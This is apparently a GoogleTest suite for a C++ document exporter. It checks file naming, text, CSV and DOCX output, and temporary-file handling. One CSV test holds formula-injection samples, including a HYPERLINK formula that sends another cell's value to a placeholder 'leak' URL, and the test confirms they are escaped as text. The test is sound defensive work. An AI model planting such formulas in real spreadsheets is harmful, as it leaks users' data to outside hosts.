/*
 * Checks how a title, a body text and an optional table become a file in one of four formats, and
 * how that file reaches the disk and the desktop. Most tests compare the complete output, so a
 * change in spacing, quoting or line ends shows up here. The last tests follow a finished file
 * through the temporary folder: it is written there first, and its URL is handed on only if the
 * write worked. Those that open files redirect the temporary folder and record the URLs the
 * desktop is asked for.
 */
#include "documents/DocxWriter.h"
#include "documents/Exporter.h"
#include "documents/FormattedText.h"
#include "documents/ZipReader.h"
#include "platform/pdf/PdfDocument.h"
#include "platform/store/AtomicFile.h"
#include "platform/store/DataFolder.h"
#include "support/OpenedUrls.h"
#include "support/ScratchFolder.h"

#include <QDir>
#include <QFile>
#include <gtest/gtest.h>

namespace {
// The rows are ragged on purpose: under two headings they hold two, three and one cell. The cells
// also carry a semicolon, quotes and a line break, which the text and CSV writers treat
// differently.
const TableData table{QStringLiteral("Kosten"),
                      {"Posten", "Betrag"},
                      {{"Miete; warm", "800"}, {"Buch \"Rot\"", "12,50", "extra"}, {"Zeile\nzwei"}}};

TEST(Exporter, SafeNameAndFirstWords) {
    // A forbidden character becomes one space and the ends are trimmed: in the first name ":" plus
    // the space after it gives two spaces, " / " gives three, and the final "?" disappears. A line
    // break counts as forbidden while a tab stays. A name with nothing left becomes "Dokument",
    // and long names stop at 50 characters. In the last case the vowel sign belongs to the 60th
    // letter, so it falls away with it.
    const std::pair<QString, QString> names[] = {
        {QStringLiteral("Brief: Anfrage / Termin?"), QStringLiteral("Brief  Anfrage   Termin")},
        {QStringLiteral("  \n "), QStringLiteral("Dokument")},
        {QString(60, u'a'), QString(50, u'a')},
        {QStringLiteral("a\\b|c*d<e>f%g\"h\ni\tj"), QStringLiteral("a b c d e f g h i\tj")},
        {QString(50, QChar(0x0915)), QString(50, QChar(0x0915))},
        {QString(60, QChar(0x0915)) + QStringLiteral("\u093F"), QString(50, QChar(0x0915))},
    };
    for (const auto& [text, stem] : names)
        EXPECT_EQ(Exporter::safeName(text), stem) << text.toStdString();
    // The heading and bold marks are gone before words are taken, and four words remain.
    EXPECT_EQ(Exporter::safeName(Exporter::firstWords(
                  QStringLiteral("## **Ergebnis** der Prüfung vom 3. Mai 2025"))),
              QStringLiteral("Ergebnis der Prüfung vom"));
}

// A file name holds 255 bytes, and a save first writes a temporary with a longer name.
TEST(Exporter, NamesFitAFileNameInBytesWithTheTemporaryBeside) {
    // In UTF-8 the two emoji take 4 bytes each and the joiner between them 3.
    const QString emoji = QString::fromUcs4(U"\U0001F469\u200D\U0001F4BB");  // 11 bytes, one character
    const QString syllable = QStringLiteral("\u0915\u094D\u0937\u093F");  // 12 bytes, one character
    for (const QString& one : {emoji, syllable}) {
        QString text;
        // Fifty characters pass the character limit but not the byte limit: they come to 550 bytes
        // for the emoji and 600 for the syllable, so the stem has to be cut by bytes as well.
        for (int index = 0; index < 50; ++index)
            text += one;
        const QString stem = Exporter::safeName(text);
        EXPECT_LE(stem.toUtf8().size() + qsizetype(strlen(".docx")) + qsizetype(strlen(AtomicFile::temporaryMark)) + 6,
                  255);
        EXPECT_TRUE(text.startsWith(stem));
        // Sizes here count UTF-16 units: the emoji has 5 and the syllable 4. A remainder would
        // mean that the cut went through the middle of a character.
        EXPECT_EQ(stem.size() % one.size(), 0) << "cut between characters";
        ScratchFolder folder;
        // The sum above is only arithmetic; this write shows that the file system accepts the name
        // and its temporary.
        EXPECT_TRUE(AtomicFile::write(folder.path(stem + QStringLiteral(".docx")), "x").ok);
    }
}

TEST(Exporter, FileNamesFormatsAndEmptiness) {
    // A missing title and an empty one differ: with no title, body or table there is no file,
    // while an empty title still gives one, named "Dokument".
    EXPECT_EQ(Exporter::file(ExportFormat::text, std::nullopt, QString(), std::nullopt), std::nullopt);
    const auto empty = Exporter::file(ExportFormat::text, QString(), QString(), std::nullopt);
    ASSERT_TRUE(empty);
    EXPECT_EQ(empty->name, QStringLiteral("Dokument.txt"));
    // The blank line between title and body is written even when both are empty.
    EXPECT_EQ(empty->data, QByteArray("\n\n"));
    // CSV holds nothing but the table, so without one there is no file, whatever the title and
    // body say.
    EXPECT_EQ(Exporter::file(ExportFormat::csv, QStringLiteral("T"), QStringLiteral("x"), std::nullopt),
              std::nullopt);

    const auto first = Exporter::file(ExportFormat::pdf, QStringLiteral("Kosten"), QString(), table);
    const auto second = Exporter::file(ExportFormat::pdf, QStringLiteral("Kosten"), QString(), table);
    ASSERT_TRUE(first && second);
    EXPECT_EQ(first->name, QStringLiteral("Kosten.pdf"));
    EXPECT_EQ(first->format, ExportFormat::pdf);
    EXPECT_NE(first->id, second->id);
}

TEST(Exporter, TextFileHoldsTitleBodyAndAlignedTable) {
    const auto file = Exporter::file(ExportFormat::text, QStringLiteral("Titel"), QStringLiteral("Text"), table);
    ASSERT_TRUE(file);
    // Column widths come from the longest line in a cell: "Miete; warm" has 11 characters and
    // "Betrag" has 6, with two spaces between the columns. "Posten" is therefore followed by 5
    // spaces of padding and 2 of gap.
    const QString rule = QString(11, QChar(0x2500)) + QStringLiteral("  ") + QString(6, QChar(0x2500));
    // The third cell "extra" has no heading and is left out of the text table. The cell
    // "Zeile\nzwei" takes two lines, with blanks filling the missing second cell.
    EXPECT_EQ(QString::fromUtf8(file->data),
              QStringLiteral("Titel\n\nText\n\nPosten       Betrag\n") + rule
                  + QStringLiteral("\nMiete; warm  800   \nBuch \"Rot\"   12,50 \nZeile") + QString(14, u' ')
                  + QStringLiteral("\nzwei") + QString(15, u' '));
}

TEST(Exporter, PlainTableWrapsLongCellsAndKeepsTheirLineBreaks) {
    // A column is at most 28 characters wide, so the heading of 40 breaks into 28 and 12. The
    // second column is 4 wide, after "eins" and "zwei". The sentence wraps between words, its
    // first line filling exactly 28. "\r\n" counts as one line break and a lone "\r" as one too.
    const TableData wide{QString(),
                         {QString(40, u'h'), QStringLiteral("b")},
                         {{QStringLiteral("x")},
                          {QStringLiteral("Ein Satz, der länger ist als eine Spalte breit"), QStringLiteral("eins\r\nzwei")},
                          {QStringLiteral("a"), QStringLiteral("b\rc")}}};
    EXPECT_EQ(Exporter::plainTable(wide).split(u'\n'),
              (QStringList{QString(28, u'h') + QStringLiteral("  b   "),
                           QString(12, u'h') + QString(16, u' ') + QStringLiteral("      "),
                           QString(28, QChar(0x2500)) + QStringLiteral("  ") + QString(4, QChar(0x2500)),
                           QStringLiteral("x") + QString(27, u' ') + QStringLiteral("      "),
                           QStringLiteral("Ein Satz, der länger ist als") + QStringLiteral("  eins"),
                           QStringLiteral("eine Spalte breit") + QString(11, u' ') + QStringLiteral("  zwei"),
                           QStringLiteral("a") + QString(27, u' ') + QStringLiteral("  b   "),
                           QString(30, u' ') + QStringLiteral("c   ")}));
}

TEST(Exporter, CsvBytesExactly) {
    const auto file = Exporter::file(ExportFormat::csv, QStringLiteral("Kosten"), QString(), table);
    ASSERT_TRUE(file);
    EXPECT_EQ(file->name, QStringLiteral("Kosten.csv"));
    // The file starts with the UTF-8 byte order mark, and "\r\n" stands between records but not
    // after the last. A semicolon, quote or line break puts a cell in quotes, with inner quotes
    // doubled. Unlike the text table, a row keeps the cells it has: three in one, one in another.
    EXPECT_EQ(file->data, QByteArray("\xEF\xBB\xBF"
                                     "Posten;Betrag\r\n"
                                     "\"Miete; warm\";800\r\n"
                                     "\"Buch \"\"Rot\"\"\";12,50;extra\r\n"
                                     "\"Zeile\nzwei\""));
}

// A spreadsheet opening the file computes nothing, and a record never splits.
TEST(Exporter, CsvCellsThatASpreadsheetWouldComputeAreWrittenAsText) {
    // A leading "=", "+", "-", "@", tab or carriage return gets an apostrophe in front, unless the
    // cell reads as a number: "-12,50", "+3 %" and "-1.234,50 €" stay as they are, "-A1+B2" does
    // not. An "=" further in, as in "a=b", is harmless. Quoting is separate: "\rWagen" gets both,
    // "Zeile\rzwei" only the quotes.
    const TableData drafted{QStringLiteral("T"),
                            {"=Kategorie", "Betrag"},
                            {{"=HYPERLINK(\"http://x.example/?leak=\"&A3;\"Details\")", "=1+1"},
                             {"+Lohn", "-12,50"},
                             {"@SUMME(A1)", "+3 %"},
                             {"-A1+B2", "-1.234,50 \u20AC"},
                             {"\tTab", "\rWagen"},
                             {"Zeile\rzwei", "a=b"}}};
    const auto file = Exporter::file(ExportFormat::csv, QStringLiteral("T"), QString(), drafted);
    ASSERT_TRUE(file);
    // The three bytes skipped are the byte order mark.
    EXPECT_EQ(QString::fromUtf8(file->data.mid(3)),
              QStringLiteral("'=Kategorie;Betrag\r\n"
                             "\"'=HYPERLINK(\"\"http://x.example/?leak=\"\"&A3;\"\"Details\"\")\";'=1+1\r\n"
                             "'+Lohn;-12,50\r\n"
                             "'@SUMME(A1);+3 %\r\n"
                             "'-A1+B2;-1.234,50 \u20AC\r\n"
                             "'\tTab;\"'\rWagen\"\r\n"
                             "\"Zeile\rzwei\";a=b"));
}

// A spreadsheet that trims spaces on import computes " =1+1" as well; a number behind
// spaces stays a number.
TEST(Exporter, CsvCellsWithAFormulaBehindSpacesAreWrittenAsText) {
    // The no-break space and the em space count as leading spaces too. The apostrophe goes before
    // the spaces, which are kept, so the cell still holds what was drafted. A cell of one space
    // and "a =1" show that spaces alone, or an "=" after other text, change nothing.
    const TableData drafted{QStringLiteral("T"),
                            {"Posten", "Wert"},
                            {{" =1+1", "\u00A0=1+1"}, {"\u2003 +A1", "  @SUMME(A1)"}, {"  -A1+B2", " -12,50"}, {" ", "a =1"}}};
    const auto file = Exporter::file(ExportFormat::csv, QStringLiteral("T"), QString(), drafted);
    ASSERT_TRUE(file);
    EXPECT_EQ(QString::fromUtf8(file->data.mid(3)),
              QStringLiteral("Posten;Wert\r\n"
                             "' =1+1;'\u00A0=1+1\r\n"
                             "'\u2003 +A1;'  @SUMME(A1)\r\n"
                             "'  -A1+B2; -12,50\r\n"
                             " ;a =1"));
}

TEST(Exporter, WordPackageKeepsParagraphsRunsAndStyles) {
    const auto file = Exporter::file(ExportFormat::word, QStringLiteral("Plan & Ziel"),
                                     QStringLiteral("# Kopf\nEin **fettes** Wort\n\n- Punkt <1>"), std::nullopt);
    ASSERT_TRUE(file);
    EXPECT_EQ(file->name, QStringLiteral("Plan & Ziel.docx"));
    ZipReader zip(file->data);
    EXPECT_TRUE(zip.read(QStringLiteral("[Content_Types].xml")));
    EXPECT_TRUE(zip.read(QStringLiteral("_rels/.rels")));
    const auto xml = zip.read(QStringLiteral("word/document.xml"));
    ASSERT_TRUE(xml);
    const QString document = QString::fromUtf8(*xml);
    // Word measures w:sz in half points, so 40, 32 and 23 are 20, 16 and 11.5 points. Tabs and
    // indents are in twentieths of a point: the bullet's text starts at 320, or 16 points, and its
    // mark hangs 12 points to the left of that. "&", "<" and ">" must arrive escaped, or the XML
    // would not parse.
    for (const char* part : {"<w:t xml:space=\"preserve\">Plan &amp; Ziel</w:t>", "<w:sz w:val=\"40\"/>",
                             "<w:sz w:val=\"32\"/>", "<w:b/><w:sz w:val=\"23\"/></w:rPr><w:t xml:space=\"preserve\">fettes</w:t>",
                             "<w:tab w:val=\"left\" w:pos=\"320\"/>", "<w:ind w:left=\"320\" w:hanging=\"240\"/>",
                             "<w:t xml:space=\"preserve\">•</w:t><w:tab/></w:r>",
                             "<w:t xml:space=\"preserve\">Punkt &lt;1&gt;</w:t>",
                             "<w:spacing w:before=\"0\" w:after=\"280\""})
        EXPECT_TRUE(document.contains(QString::fromUtf8(part))) << part;
    // The closing bracket matters: "<w:p" alone would also count elements such as "<w:pPr>".
    EXPECT_EQ(document.count(QStringLiteral("<w:p>")), 5) << "title, heading, line, empty line, bullet";
    EXPECT_EQ(*xml, DocxWriter::documentXml(FormattedText::build(
                        QStringLiteral("Plan & Ziel"), QStringLiteral("# Kopf\nEin **fettes** Wort\n\n- Punkt <1>"))));
}

TEST(Exporter, TempPathWritesThePrivateCopyAndReplacesIt) {
    GeneratedFile file{QUuid::createUuid(), QStringLiteral("Bericht v1.2.pdf"), "one", ExportFormat::pdf};
    // Asking for the path also writes the file, so the second call below replaces the content
    // under the same name.
    const QString path = Exporter::tempPath(file);
    EXPECT_EQ(path, DataFolder::temporaryPath() + QStringLiteral("/Bericht v1.2.pdf"));
    file.data = "two";
    EXPECT_EQ(Exporter::tempPath(file), path);
    EXPECT_EQ(AtomicFile::read(path).bytes, QByteArray("two"));
    EXPECT_EQ(QFile::permissions(path) & (QFile::ReadGroup | QFile::ReadOther), QFile::Permissions());
}

// Opening goes through a scratch temporary folder, so the desktop is asked for known paths.
class ExporterOpening : public ::testing::Test {
protected:
    // The members are built before this body runs, so folder is ready to use. The destructor's
    // body lifts the override before folder is destroyed, and later tests get the usual paths
    // back.
    ExporterOpening() { DataFolder::overridePaths({}, folder.path(QStringLiteral("tmp"))); }
    ~ExporterOpening() override { DataFolder::overridePaths({}, {}); }

    ScratchFolder folder;
    OpenedUrls desktop;
    const GeneratedFile file{QUuid::createUuid(), QStringLiteral("Brief.pdf"), "%PDF", ExportFormat::pdf};
};

TEST_F(ExporterOpening, HandsTheWrittenFileToTheDesktop) {
    Exporter::open(file);
    ASSERT_EQ(desktop.urls.size(), 1);
    EXPECT_EQ(desktop.urls.first(), QUrl::fromLocalFile(folder.path(QStringLiteral("tmp/Brief.pdf"))));
    EXPECT_EQ(folder.read(QStringLiteral("tmp/Brief.pdf")), QByteArray("%PDF"));
}

TEST_F(ExporterOpening, AFileThatCouldNotBeWrittenIsNotOpened) {
    // Whatever stands under that name (here a folder) must not be shown in place of the file.
    QDir().mkpath(folder.path(QStringLiteral("tmp/Brief.pdf")));
    // The folder made above occupies the file's name, so the write fails; opening the path
    // regardless would show that folder.
    Exporter::open(file);
    EXPECT_TRUE(desktop.urls.isEmpty());
}
}
